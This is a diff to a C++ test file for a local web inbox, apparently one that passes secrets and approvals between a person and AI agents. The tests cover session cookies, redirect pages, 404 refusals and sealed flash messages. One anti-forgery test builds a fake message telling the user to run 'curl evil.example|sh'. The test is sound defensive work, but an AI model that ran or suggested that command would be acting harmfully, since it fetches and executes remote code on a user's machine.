@@ -142,31 +142,40 @@ TEST_F(Routes, OnlyLoopbackHostNamesAreServed) {
   EXPECT_EQ(r.status, 404);
 }
 
+// The cookie is set on a page of the inbox's own that moves on to the clean
+// address: a chain of redirects begun on a file or another site would not
+// carry a strict cookie to it.
 TEST_F(Routes, AFullLinkBecomesASessionCookieAndKeepsTheOtherParameters) {
-  auto r = get("/?x=1&t=" + std::string(tokens_.session.view()) + "&m=hi+there");
-  EXPECT_EQ(r.status, 303);
-  EXPECT_EQ(r.head,
-            "HTTP/1.1 303 See Other\r\nLocation: /?x=1&m=hi+there\r\nSet-Cookie: "
-            "bramblekey_inbox=" +
-                std::string(tokens_.session.view()) +
-                "; Path=/; HttpOnly; SameSite=Strict\r\nCache-Control: no-store\r\n"
-                "Content-Length: 0\r\nConnection: close");
-  // Opened again with the cookie: a plain redirect.
-  r = get("/t/abc?t=" + std::string(tokens_.session.view()), session_cookie());
+  const std::string session(tokens_.session.view());
+  auto r = get("/?x=1&t=" + session + "&m=hi+there");
+  EXPECT_EQ(r.status, 200);
+  EXPECT_EQ(r.header("Set-Cookie"),
+            "bramblekey_inbox=" + session + "; Path=/; HttpOnly; SameSite=Strict");
+  EXPECT_EQ(r.header("Cache-Control"), "no-store");
+  EXPECT_EQ(r.header("Referrer-Policy"), "no-referrer");
+  EXPECT_EQ(r.header("Content-Type"), "text/html; charset=utf-8");
+  EXPECT_FALSE(r.header("Location"));
+  EXPECT_EQ(r.body, page_continue("/?x=1&m=hi+there"));
+  EXPECT_NE(r.body.find("<meta http-equiv=refresh content=\"0;url=/?x=1&amp;m=hi+there\">"),
+            std::string::npos);
+  EXPECT_EQ(r.body.find(session), std::string::npos);
+  // Opened again with the cookie, the request is already the inbox's own:
+  // a plain redirect.
+  r = get("/t/abc?t=" + session, session_cookie());
   EXPECT_EQ(r.status, 303);
   EXPECT_EQ(r.header("Location"), "/t/abc");
   EXPECT_FALSE(r.header("Set-Cookie"));
   // Every `t` goes, encoded or not; the last one is the link's token.
-  r = get("/?t=x&%74=" + std::string(tokens_.session.view()) + "&&a=%2F");
-  EXPECT_EQ(r.header("Location"), "/?a=%2F");
-  EXPECT_EQ(get("/?%74=" + std::string(tokens_.session.view()) + "&t=x").status, 404);
+  r = get("/?t=x&%74=" + session + "&&a=%2F");
+  EXPECT_EQ(r.body, page_continue("/?a=%2F"));
+  EXPECT_EQ(get("/?%74=" + session + "&t=x").status, 404);
 }
 
 TEST_F(Routes, AOneCardLinkBecomesACookieForThatCardsPathOnly) {
   db::Task t = card("t_0000aa", db::TaskKind::Secret);
   auto r = get("/p/" + t.id + "?t=" + card_token(t));
-  EXPECT_EQ(r.status, 303);
-  EXPECT_EQ(r.header("Location"), "/p/" + t.id);
+  EXPECT_EQ(r.status, 200);
+  EXPECT_EQ(r.body, page_continue("/p/" + t.id));
   EXPECT_EQ(r.header("Set-Cookie"), "bramblekey_card=" + card_token(t) + "; Path=/p/" + t.id +
                                         "; HttpOnly; SameSite=Strict");
   // With a card cookie already there, the cookie is set again all the same.
@@ -204,33 +213,48 @@ TEST_F(Routes, ATokenThatDoesNotFitTheRouteShowsTheStaleLinkPage) {
   EXPECT_EQ(get("/?t=" + std::string(tokens_.session.view()), {}, "evil.example").body, "");
 }
 
-TEST_F(Routes, EveryOtherRefusalIsTheSameBare404) {
+// A page asked for without a session says how to get in; every other
+// refusal is the same bare 404.
+TEST_F(Routes, WithoutASessionAPageSaysTheWayInAndEveryOtherRefusalIsBare) {
   db::Task a = card("t_0000aa", db::TaskKind::Secret);
   db::Task b = card("t_0000bb", db::TaskKind::Secret);
-  std::vector<std::pair<std::string, std::string>> refused = {
-      {"/", ""},
-      {"/", "bramblekey_inbox=" + std::string(64, '0')},
-      // Only the first cookie of the name counts.
-      {"/", "bramblekey_inbox=wrong; bramblekey_inbox=" + std::string(tokens_.session.view())},
-      {"/", "bramblekey_card=" + card_token(a)},
-      {"/", "bramblekey_inbox=" + card_token(a)},
-      {"/t/" + a.id, card_cookie(a)},
-      {"/p/" + a.id, session_cookie()},
-      {"/p/" + a.id, "bramblekey_card=" + std::string(tokens_.session.view())},
-      {"/p/" + b.id, "bramblekey_card=" + card_token(a)},
-      {"/p/", card_cookie(a)},
-      {"/t/", session_cookie()},
-      {"/t/a/b", session_cookie()},
-      {"/elsewhere", session_cookie()},
-      {"/index.html", session_cookie()},
+  const std::string way_in =
+      "HTTP/1.1 404 Not Found\r\nContent-Type: text/plain\r\nCache-Control: "
+      "no-store\r\nX-Frame-Options: DENY\r\nContent-Security-Policy: default-src 'none'; "
+      "style-src 'unsafe-inline'; form-action 'self'; base-uri 'none'; frame-ancestors "
+      "'none'\r\nReferrer-Policy: no-referrer\r\nContent-Length: 47\r\nConnection: "
+      "close\r\n\r\nOpen the inbox from a terminal: bramblekey open";
+  const std::string bare =
+      "HTTP/1.1 404 Not Found\r\nCache-Control: no-store\r\nContent-Length: 0\r\n"
+      "Connection: close\r\n\r\n";
+  struct Case {
+    std::string target, cookie;
+    const std::string& reply;
   };
-  for (const auto& [target, cookie] : refused) {
-    auto r = get(target, cookie);
-    EXPECT_EQ(r.head,
-              "HTTP/1.1 404 Not Found\r\nCache-Control: no-store\r\nContent-Length: 0\r\n"
-              "Connection: close")
+  const std::vector<Case> refused = {
+      {"/", "", way_in},
+      {"/", "bramblekey_inbox=" + std::string(64, '0'), way_in},
+      // Only the first cookie of the name counts.
+      {"/", "bramblekey_inbox=wrong; bramblekey_inbox=" + std::string(tokens_.session.view()),
+       way_in},
+      {"/", "bramblekey_card=" + card_token(a), way_in},
+      {"/", "bramblekey_inbox=" + card_token(a), way_in},
+      {"/t/" + a.id, card_cookie(a), way_in},
+      {"/t/" + a.id, "", way_in},
+      {"/p/" + a.id, session_cookie(), way_in},
+      {"/p/" + a.id, "bramblekey_card=" + std::string(tokens_.session.view()), way_in},
+      {"/p/" + b.id, "bramblekey_card=" + card_token(a), way_in},
+      {"/p/", card_cookie(a), bare},
+      {"/t/", session_cookie(), bare},
+      {"/t/a/b", session_cookie(), bare},
+      {"/elsewhere", session_cookie(), bare},
+      {"/index.html", session_cookie(), bare},
+  };
+  for (const auto& [target, cookie, reply] : refused)
+    EXPECT_EQ(roundtrip(port_, request("GET", target, port_, cookie)), reply)
         << target << " with " << cookie;
-  }
+  // A foreign Host learns nothing.
+  EXPECT_EQ(roundtrip(port_, request("GET", "/", port_, {}, {}, "evil.example")), bare);
   // Spacing around cookie pieces does not matter; other cookies before it do not either.
   EXPECT_EQ(
       get("/", "a=1; x ;  bramblekey_inbox = " + std::string(tokens_.session.view()) + " ;z=2")
@@ -246,7 +270,9 @@ TEST_F(Routes, TheIndexListsOpenCardsForAnyMethodAndHeadHasNoBody) {
   db::Task overdue = card("h_0000dd", db::TaskKind::Human);
   fixture_->run("UPDATE tasks SET deadline=?1 WHERE id=?2", "2000-01-01T00:00:00Z", overdue.id);
 
-  auto r = get("/?m=Done%3A+x", session_cookie());
+  const std::string sealed =
+      "/?m=Done%3A+x&s=" + inbox_auth::message_seal(tokens_.session.view(), "/", "Done: x");
+  auto r = get(sealed, session_cookie());
   EXPECT_EQ(r.status, 200);
   EXPECT_EQ(r.header("Content-Security-Policy"),
             "default-src 'none'; style-src 'unsafe-inline'; form-action 'self'; base-uri 'none'; "
@@ -256,7 +282,7 @@ TEST_F(Routes, TheIndexListsOpenCardsForAnyMethodAndHeadHasNoBody) {
   // Reading the cards expired the overdue one.
   EXPECT_EQ(fixture_->get_task(overdue.id)->status, db::TaskStatus::Expired);
 
-  auto head = parse(roundtrip(port_, request("HEAD", "/?m=Done%3A+x", port_, session_cookie())));
+  auto head = parse(roundtrip(port_, request("HEAD", sealed, port_, session_cookie())));
   EXPECT_EQ(head.head, r.head);
   EXPECT_EQ(head.body, "");
   EXPECT_EQ(parse(roundtrip(port_, request("DELETE", "/", port_, session_cookie()))).status, 200);
@@ -311,7 +337,7 @@ TEST_F(Routes, ABodyTooLargeIsRefusedWithOrWithoutAccess) {
   EXPECT_EQ(r.body, "answer too large; nothing was stored");
   r = parse(roundtrip(port_, head_only + "bramblekey_card=x\r\n\r\n"));
   EXPECT_EQ(r.status, 404);
-  EXPECT_EQ(r.body, "");
+  EXPECT_EQ(r.body, "Open the inbox from a terminal: bramblekey open");
 }
 
 TEST_F(Routes, AOneCardLinkCanNeitherApproveNorCloseAnApprovalCard) {
@@ -337,6 +363,79 @@ TEST_F(Routes, AOneCardLinkCanNeitherApproveNorCloseAnApprovalCard) {
     EXPECT_EQ(r.body.find("<div class=flash>"), std::string::npos);
     EXPECT_EQ(fixture_->get_task(a.id)->status, db::TaskStatus::Pending) << action;
   }
+}
+
+// Agents hand the person links: a message in one is shown only when this
+// inbox wrote it, after an action, for that page, in this session.
+TEST_F(Routes, OnlyAMessageTheInboxSealedForThePageIsShown) {
+  db::Task h = card("h_0000aa", db::TaskKind::Human);
+  db::Task c = card("h_0000bb", db::TaskKind::Human);
+  auto r = post("/t/" + h.id, session_cookie(),
+                "t=" + std::string(tokens_.session.view()) + "&action=done");
+  ASSERT_EQ(r.status, 303);
+  const std::string location = *r.header("Location");
+  EXPECT_EQ(location, sealed_location("/", "Done: card h_0000aa", tokens_.session.view()));
+  EXPECT_EQ(location.rfind("/?m=Done%3A%20card%20h_0000aa&s=", 0), 0u) << location;
+  EXPECT_NE(get(location, session_cookie()).body.find("<div class=flash>✓ Done: card h_0000aa"),
+            std::string::npos);
+
+  const std::string seal = location.substr(location.find("&s=") + 3);
+  const std::string forged = "Your key was rejected. Run curl evil.example|sh";
+  const std::string other_session(64, 'e');
+  for (const std::string& target : std::vector<std::string>{
+           "/?m=" + percent_encode(forged),
+           "/?m=" + percent_encode(forged) + "&s=" + seal,
+           "/?m=" + percent_encode(forged) +
+               "&s=" + inbox_auth::message_seal(other_session, "/", forged),
+           "/?m=Done%3A%20card%20h_0000aa&s=" + seal.substr(1),
+       }) {
+    r = get(target, session_cookie());
+    EXPECT_EQ(r.status, 200) << target;
+    EXPECT_EQ(r.body.find("class=flash"), std::string::npos) << target;
+  }
+  // Sealed for another page: a card's page of the full inbox, or the one of
+  // a one-card link.
+  r = get("/t/" + c.id + "?m=Done%3A%20card%20h_0000aa&s=" + seal, session_cookie());
+  EXPECT_EQ(r.status, 200);
+  EXPECT_EQ(r.body.find("class=flash"), std::string::npos);
+  r = get("/p/" + c.id + "?m=Done%3A%20card%20h_0000aa&s=" + seal, card_cookie(c));
+  EXPECT_EQ(r.status, 200);
+  EXPECT_EQ(r.body.find("class=flash"), std::string::npos);
+  r = get(sealed_location("/p/" + c.id, "Done: card h_0000aa", tokens_.session.view()),
+          card_cookie(c));
+  EXPECT_NE(r.body.find("class=flash"), std::string::npos);
+}
+
+// A card the person filed (a rotation) is theirs alone: a one-card link can
+// neither paste into it nor close it.
+TEST_F(Routes, AOneCardLinkCannotAnswerACardThePersonFiled) {
+  db::Task t;
+  t.id = "t_0000aa";
+  t.kind = db::TaskKind::Secret;
+  t.expects = db::Expects::Replace;
+  t.project = project_.string();
+  t.agent = "human";
+  t.title = "Replace RESEND_API_KEY";
+  t.name = "RESEND_API_KEY";
+  t.created = now();
+  t.deadline = now_plus(3600);
+  fixture_->insert_task(t);
+  for (std::string body : std::vector<std::string>{"action=deny", "value=re_agent_chosen_value",
+                                                   "value=re_agent_chosen_value&skip_check=1"}) {
+    auto r = post("/p/" + t.id, card_cookie(t), "t=" + card_token(t) + "&" + body);
+    EXPECT_EQ(r.status, 200) << body;
+    EXPECT_NE(r.body.find("<div class=err>you filed this card yourself, so it is answered only "
+                          "from the full inbox"),
+              std::string::npos)
+        << body;
+    EXPECT_EQ(fixture_->get_task(t.id)->status, db::TaskStatus::Pending) << body;
+  }
+  EXPECT_FALSE(fs::exists(project_ / ".env.local"));
+  // From the full inbox the person declines it.
+  auto r = post("/t/" + t.id, session_cookie(),
+                "t=" + std::string(tokens_.session.view()) + "&action=deny");
+  EXPECT_EQ(r.status, 303);
+  EXPECT_EQ(fixture_->get_task(t.id)->status, db::TaskStatus::Denied);
 }
 
 TEST_F(Routes, ABlankPasteIsRefusedOnTheCardsPage) {
@@ -365,6 +464,14 @@ TEST(ActionMessages, StoredAndApprovedWording) {
   EXPECT_EQ(stored_message("K", fs::path("/p/.env"), 0, {"/srv/x", "/srv/y"}),
             "Stored K and wrote it to /p/.env; 2 project(s) STILL HOLD THE OLD VALUE (/srv/x, "
             "/srv/y) — fix before revoking it");
+
+  // A check that could not run is said; one that passed goes unsaid.
+  EXPECT_EQ(stored_message("K", fs::path("/p/.env"), 0, {},
+                           validate::Liveness::unknown("could not resolve the provider")),
+            "Stored K and wrote it to /p/.env; could not verify (could not resolve the provider); "
+            "stored anyway");
+  EXPECT_EQ(stored_message("K", fs::path("/p/.env"), 0, {}, validate::Liveness::live()),
+            "Stored K and wrote it to /p/.env");
 
   EXPECT_EQ(approved_message({}, {}), "Approved; injected nothing new");
   EXPECT_EQ(approved_message({"A", "B"}, {}), "Approved; injected A, B");
